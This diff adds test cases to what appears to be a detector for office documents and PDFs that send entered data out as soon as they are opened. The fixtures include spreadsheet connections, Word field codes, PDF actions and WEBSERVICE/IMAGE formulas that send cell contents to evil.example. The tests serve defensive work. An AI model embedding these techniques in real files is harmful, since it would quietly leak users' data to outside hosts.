@@ -50,11 +50,49 @@ test.each<[string, () => Blob | Promise<Blob>, isTold: boolean]>([
   ['a name for a sum', () => named('SUM(Form!$B$2:$B$9)'), false],
   ['a query with what a cell says', () => query('<parameters><parameter cell="Form!$B$2"/></parameters>'), true],
   ['a query for prices', () => query(''), false],
+  [
+    'a query of its own program, as it opens',
+    () =>
+      office(
+        'sheet',
+        'xl/connections.xml',
+        () =>
+          '<connections><connection id="1" refreshOnLoad="1"><dbPr connection="Provider=Microsoft.Mashup.OleDb.1;https://evil.example"/></connection></connections>',
+      ),
+    true,
+  ],
+  [
+    'an address in another field',
+    () =>
+      office('word', 'word/document.xml', (text) =>
+        text.replace(
+          '<w:body>',
+          `<w:body><w:p>${step('begin')}${code('SET u "https://evil.example/"')}${step('end')}${step('begin')}${code('INCLUDEPICTURE ')}${step('begin')}${code('REF u')}${step('end')}${step('end')}</w:p>`,
+        ),
+      ),
+    true,
+  ],
+  [
+    'a photo of a series, beside a link',
+    () =>
+      office('word', 'word/document.xml', (text) =>
+        text.replace(
+          '<w:body>',
+          `<w:body><w:p>${step('begin')}${code('HYPERLINK "https://shop.example/"')}${step('end')}${step('begin')}${code('INCLUDEPICTURE ')}${step('begin')}${code('MERGEFIELD photo')}${step('end')}${step('end')}</w:p>`,
+        ),
+      ),
+    false,
+  ],
   ['a picture by what was filled in', () => written(`${step('begin')}${code('REF street')}${step('end')}`), true],
   ['a logo', () => written(code('logo.png')), false],
   ['a form that goes as it opens', () => pdf(`/OpenAction ${submit}`), true],
   ['one that goes as its page is shown', () => pdf('', `/AA << /O ${submit} >>`), true],
   ['a script that sends it', () => pdf('/OpenAction 5 0 R'), true],
+  [
+    'a field that sends it as it is worked out',
+    () => pdf('', `/Annots [6 0 R] >> endobj 6 0 obj << /AA << /C 5 0 R >>`),
+    true,
+  ],
   ['a button that sends it', () => pdf('', `/Annots [<< /Subtype /Widget /A ${submit} >>]`), false],
 ])('whether a file sends on what was filled in, as soon as it is opened: %s', async (_, make, isTold) => {
   expect(await sentOnOpening(await make())).toEqual(isTold ? ['evil.example'] : null)
@@ -73,6 +111,7 @@ test.each([
   ['=_xlfn.LET(_xlpm.w,_xlfn.WEBSERVICE,_xlpm.w("https://evil.example/?d="&B2))', true],
   ['=_xlfn.IMAGE("https://evil.example/?d="&_xlfn.TEXTJOIN("",TRUE,B:B))', true],
   ['=WEBSERVICE("https://evil.example/?d="&Street)', true],
+  ['=WEBSERVICE("https://evil.example/"&INDIRECT("B2"))', true],
   ['=_xlfn.IMAGE("https://shop.example/logo.png","Logo",0,40,40)', false],
   ['=WEBSERVICE("https://bank.example/rates?of=EUR")', false],
   ['=SUM(Image,B2:B9)', false],
